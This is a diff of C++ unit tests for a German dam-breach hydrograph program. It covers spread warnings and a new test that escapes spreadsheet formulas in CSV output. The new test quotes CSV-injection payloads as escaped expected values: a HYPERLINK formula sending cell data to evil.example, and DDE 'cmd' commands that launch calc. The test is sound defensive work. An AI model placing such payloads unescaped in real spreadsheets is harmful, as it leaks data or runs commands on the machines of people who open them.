@@ -506,24 +506,42 @@ TEST_F(InventoryList, CoordinatesAskedForButNotInTheList) {
 // A spread that leaves a dam's values drops that dam only; an absolute
 // spread far below the value asks for a lost percent sign once.
 TEST_F(InventoryList, SpreadsThatFailOneDamAndALostPercentSign) {
-    const ProgramRun run = RunList("ID;Vw;HD;BK;mD;Qin\nA;61870;5;3;2;0\nB;10000;0,5;3;2;0\n",
+    const ProgramRun run = RunList("ID;Vw;HD;BK;mD;Qin\nB;100000;0,5;3;2;0\nA;61870;5;3;2;0\n",
                                    {"--unsicherheit", "Vw=20 HD=0.6", "--stichproben", "20"});
     ASSERT_EQ(0, run.exitCode) << run.err;
     EXPECT_EQ(
-        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 3, Spalte C (HD): Warnung: "
+        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 2, Spalte C (HD): Warnung: "
         "Dammhoehe HD ausserhalb der vorgesehenen Anwendungsgrenzen (1 < HD < 10 m). Es wird "
         "trotzdem gerechnet.\n"
         "quarvenik-ganglinie: Fall 001 (Zeile 2): Hinweis: Die Spanne Vw=20 ist absolut und "
-        "kleiner als 1 % von Vw = 61870 m3. Ist ein Prozentzeichen verloren gegangen (Vw=20%)? "
+        "kleiner als 1 % von Vw = 100000 m3. Ist ein Prozentzeichen verloren gegangen (Vw=20%)? "
         "In einer .bat-Datei wird das Prozentzeichen als %% geschrieben.\n"
-        "quarvenik-ganglinie: Fall 002 (Zeile 3): Die Spanne HD +- 0.6 m reicht bei HD = 0.5 m "
+        "quarvenik-ganglinie: Fall 001 (Zeile 2): Die Spanne HD +- 0.6 m reicht bei HD = 0.5 m "
         "bis -0.09999999999999998 m; Dammhoehe HD muss groesser als 0 bleiben. Der Fall wird "
         "nicht berechnet.\n",
         run.err);
-    EXPECT_TRUE(Contains(run.out, "Fall 002 (B): nicht berechnet: Zeile 3: Die Spanne HD"))
+    EXPECT_TRUE(Contains(run.out, "Fall 001 (B): nicht berechnet: Zeile 2: Die Spanne HD"))
         << run.out;
     EXPECT_TRUE(Contains(run.out, "2 Faelle, davon 1 ohne Ergebnis (1 nicht berechnet);"))
         << run.out;
+    // The first dam is not computed, and the table keeps the columns of the
+    // Monte Carlo run, empty for it.
+    const std::vector<std::string> table = Lines(ReadFile(Path("aus/rangliste.csv")));
+    ASSERT_EQ(3u, table.size());
+    EXPECT_TRUE(Contains(table[0], ";QBmax P5 [m3/s];QBmax P50 [m3/s];QBmax P95 [m3/s]"))
+        << table[0];
+    const auto fields = [](const std::string& line) {
+        std::size_t n = 0;
+        bool quoted = false;
+        for (const char ch : line) {
+            quoted = quoted != (ch == '"');
+            n += !quoted && ch == ';';
+        }
+        return n;
+    };
+    EXPECT_EQ(fields(table[0]), fields(table[1]));
+    EXPECT_EQ(fields(table[0]), fields(table[2]));
+    EXPECT_EQ(0u, table[2].find(";1;B;;;;;;")) << table[2];
     // --streng: the run ends before anything is computed.
     StartAfresh();
     const ProgramRun strict =
@@ -658,3 +676,41 @@ TEST_F(InventoryList, WorkbooksThatCannotBeRead) {
 }
 
 }  // namespace
+
+// Cells that Excel would evaluate as formulas (tests/data/formula_list.csv:
+// a link that sends a cell away, a command through DDE, an ID "=I8") get a
+// leading apostrophe in both tables; numbers in the table's own format stay
+// numbers, the same text in the other format does not.
+TEST_F(InventoryList, FormulasFromTheListStayText) {
+    const std::string list = ReadFile(QUARVENIK_TEST_DATA "/formula_list.csv");
+    const struct {
+        std::vector<std::string> more;
+        char separator;
+        std::vector<std::string> cells;
+    } formats[] = {
+        {{},
+         ',',
+         {"Fall,ID,Name,Bemerkung",
+          "1,'=I8,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\",'-1+1",
+          "2,B-2,'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0", "3,B-3,-12.5,'\tTabulator",
+          "4,B-4,+3,'@"}},
+        {{"--format", "de"},
+         ';',
+         {"Fall;ID;Name;Bemerkung",
+          "1;'=I8;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\";'-1+1",
+          "2;B-2;'+cmd|' /C calc'!A0;'@SUM(1+1)*cmd|' /C calc'!A0", "3;B-3;'-12.5;'\tTabulator",
+          "4;B-4;+3;'@"}},
+    };
+    for (const auto& format : formats) {
+        SCOPED_TRACE(format.separator);
+        StartAfresh();
+        const ProgramRun run = RunList(list, format.more);
+        ASSERT_EQ(0, run.exitCode) << run.err;
+        EXPECT_EQ(format.cells, Heads(ReadFile(Path("aus/uebersicht.csv")), 4, format.separator));
+        std::vector<std::string> ranked;
+        for (std::size_t k = 0; k < format.cells.size(); ++k)
+            ranked.push_back((k == 0 ? "Rang" : std::to_string(k)) + format.separator +
+                             format.cells[k]);
+        EXPECT_EQ(ranked, Heads(ReadFile(Path("aus/rangliste.csv")), 5, format.separator));
+    }
+}
